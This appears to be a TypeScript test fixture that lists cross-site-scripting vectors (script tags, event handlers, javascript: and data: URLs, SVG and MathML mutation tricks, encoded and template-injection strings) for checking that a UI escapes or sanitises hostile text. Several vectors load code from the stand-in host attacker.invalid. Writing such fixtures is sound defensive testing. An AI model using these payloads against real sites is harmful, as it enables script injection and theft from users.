/**
 * Hostile texts as a merchant, the cloud server or the local service could send them: the classes of
 * the common cross-site-scripting cheat sheets. Every vector that could run does one of three things a
 * test sees: it sets `window.__hostile`, opens a dialog (alert, confirm, prompt), or reaches for
 * attacker.invalid (a host the page's Content-Security-Policy does not allow and no resolver knows).
 *
 * `markup` vectors are markup to a browser; `plain` ones are text to a browser (template-like text,
 * entities, signs) and must read as typed even where the content is sanitised HTML.
 */

export type VectorKind = 'markup' | 'plain'

export interface HostileVector {
  kind: VectorKind
  text: string
}

/** The flag the vectors set. */
export const HOSTILE_FLAG = '__hostile'
/** The host the vectors reach for. */
export const HOSTILE_HOST = 'attacker.invalid'

const SET = `window.${HOSTILE_FLAG}=1`
const ALERT = 'alert(1)'
const FETCH = `fetch('//${HOSTILE_HOST}/f')`
const B64_PAGE = 'PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==' // <script>alert(1)</script>

const markup = (text: string): HostileVector => ({ kind: 'markup', text })
const plain = (text: string): HostileVector => ({ kind: 'plain', text })

export const HOSTILE_VECTORS: readonly HostileVector[] = [
  // script elements
  markup(`<script>${SET}</script>`),
  markup(`<SCRIPT>${ALERT}</SCRIPT>`),
  markup(`<script src="//${HOSTILE_HOST}/s.js"></script>`),
  markup(`<script type="module">import('//${HOSTILE_HOST}/m.js')</script>`),
  markup(`<script>${FETCH}</script>`),
  // style and stylesheets
  markup(`<style>@import url(//${HOSTILE_HOST}/i.css);</style>`),
  markup(`<style>body{background:url(//${HOSTILE_HOST}/b.png)}</style>`),
  markup(`<link rel="stylesheet" href="//${HOSTILE_HOST}/l.css">`),
  markup(`<div style="background-image:url(//${HOSTILE_HOST}/d.png);width:expression(${ALERT})">样式</div>`),
  // event attributes
  markup(`<img src=x onerror="${SET}">`),
  markup(`<img src=x onerror=${ALERT}>`),
  markup(`<body onload=${ALERT}>`),
  markup(`<input autofocus onfocus="${SET}">`),
  markup(`<details open ontoggle="${SET}"><summary>详情</summary></details>`),
  markup(`<video><source onerror="${SET}"></video>`),
  markup(`<audio src=x onerror=${ALERT}>`),
  markup(`<div onmouseover="${SET}" onclick="${ALERT}">悬停或点击</div>`),
  markup(`<marquee onstart="${SET}">滚动</marquee>`),
  markup(`<button onclick="${ALERT}">按钮</button>`),
  markup(`<form action="javascript:${ALERT}"><input type=submit value=提交></form>`),
  markup(`<button form=f formaction="javascript:${SET}">提交</button>`),
  // javascript: and data: addresses
  markup(`<a href="javascript:${ALERT}">点我</a>`),
  markup(`<a href="JaVaScRiPt:${SET}">大小写</a>`),
  markup(`<a href=" &#14; javascript:${SET}">前导空白</a>`),
  markup(`<a href="data:text/html;base64,${B64_PAGE}">数据地址</a>`),
  markup(`<iframe src="javascript:${ALERT}"></iframe>`),
  markup(`<iframe srcdoc="<script>parent.${HOSTILE_FLAG}=1</script>"></iframe>`),
  markup(`<object data="data:text/html;base64,${B64_PAGE}"></object>`),
  markup(`<embed src="javascript:${ALERT}">`),
  markup(`<img src="javascript:${SET}">`),
  markup(`<meta http-equiv="refresh" content="0;url=//${HOSTILE_HOST}/r">`),
  markup(`<base href="//${HOSTILE_HOST}/">`),
  // SVG and MathML
  markup(`<svg onload="${SET}"></svg>`),
  markup(`<svg><script>${ALERT}</script></svg>`),
  markup(`<svg><animate onbegin="${SET}" attributeName=x dur=1s></svg>`),
  markup(`<svg><a xlink:href="javascript:${ALERT}"><text x=20 y=20>点我</text></a></svg>`),
  markup(`<svg><set attributeName=onmouseover to="${ALERT}"></set></svg>`),
  markup(`<svg><foreignObject><img src=x onerror="${SET}"></foreignObject></svg>`),
  markup(`<svg><image href="//${HOSTILE_HOST}/svg.png"></image></svg>`),
  markup(`<math><mtext><table><mglyph><style><img src=x onerror="${SET}">`),
  markup(`<math href="javascript:${ALERT}">点我</math>`),
  markup(`<form><math><mtext></form><form><mglyph><style></math><img src onerror="${SET}">`),
  // broken and nested tags
  markup(`<<script>${ALERT}//<</script>`),
  markup(`<scr<script>ipt>${SET}</scr</script>ipt>`),
  markup(`<img """><script>${ALERT}</script>">`),
  markup(`<img src=x onerror=${SET}//`),
  markup(`"><img src=x onerror="${SET}">`),
  markup(`'><svg onload=${ALERT}>`),
  markup(`</title></textarea></style><script>${SET}</script>`),
  markup(`<!--<img src="--><img src=x onerror="${SET}">">`),
  markup(`<noscript><p title="</noscript><img src=x onerror=${ALERT}>">`),
  markup(`<xmp><p title="</xmp><img src=x onerror=${SET}>">`),
  markup(`<template><img src=x onerror="${SET}"></template>`),
  markup(`<table><td background="javascript:${ALERT}">单元格</td></table>`),
  // encoded forms
  markup(`<img src=x onerror="&#119;&#105;&#110;&#100;&#111;&#119;.__hostile=1">`),
  markup(`<a href="&#106;avascript:${ALERT}">实体</a>`),
  markup(`<a href="jav&#x09;ascript:${SET}">制表符</a>`),
  markup(`<img src=x onerror="eval(atob('d2luZG93Ll9faG9zdGlsZT0x'))">`),
  markup(`<svg><script>&#97;lert(1)</script></svg>`),
  markup(`&lt;script&gt;${ALERT}&lt;/script&gt;`),
  plain(`%3Cscript%3E${ALERT}%3C%2Fscript%3E`),
  plain(`\\u003cimg src=x onerror=${ALERT}\\u003e`),
  // template-like text
  plain(`{{constructor.constructor('${SET}')()}}`),
  plain(`{{ 7 * 7 }} 与 {{$el.ownerDocument.defaultView.alert(1)}}`),
  plain(`\${${SET}} 和 #{7*7}`),
  plain(`<%= 7 * 7 %> [[${ALERT}]]`),
  plain(`{{_openBlock.constructor('${ALERT}')()}}`),
  markup(`<div v-html="'<img src=x onerror=${ALERT}>'" @click="${SET}">指令</div>`),
  // text with signs that look like markup
  plain('a < b && c > d'),
  plain('单号<3>号 & "引号" \'单引号\''),
  plain('javascript:alert(1)'),
  plain(`//${HOSTILE_HOST}/看起来像地址`),
]

/** The vectors that are text to a browser: they read as typed wherever text is shown. */
export const PLAIN_VECTORS = HOSTILE_VECTORS.filter((v) => v.kind === 'plain')

export const HOSTILE_TEXTS: readonly string[] = HOSTILE_VECTORS.map((v) => v.text)

/** Vectors in groups of at most `size`, for places that show a few texts at a time. */
export function inGroups(size: number, texts: readonly string[] = HOSTILE_TEXTS): string[][] {
  const groups: string[][] = []
  for (let i = 0; i < texts.length; i += size) groups.push(texts.slice(i, i + size))
  return groups
}

/** Several vectors as one text, for places that show one text (a toast, a notification). */
export function joined(texts: readonly string[] = HOSTILE_TEXTS): string {
  return texts.join(' ')
}

/** Text as a reader compares it: runs of white space as one space, none at the ends. */
export function normalised(text: string): string {
  return text.replace(/\s+/g, ' ').trim()
}
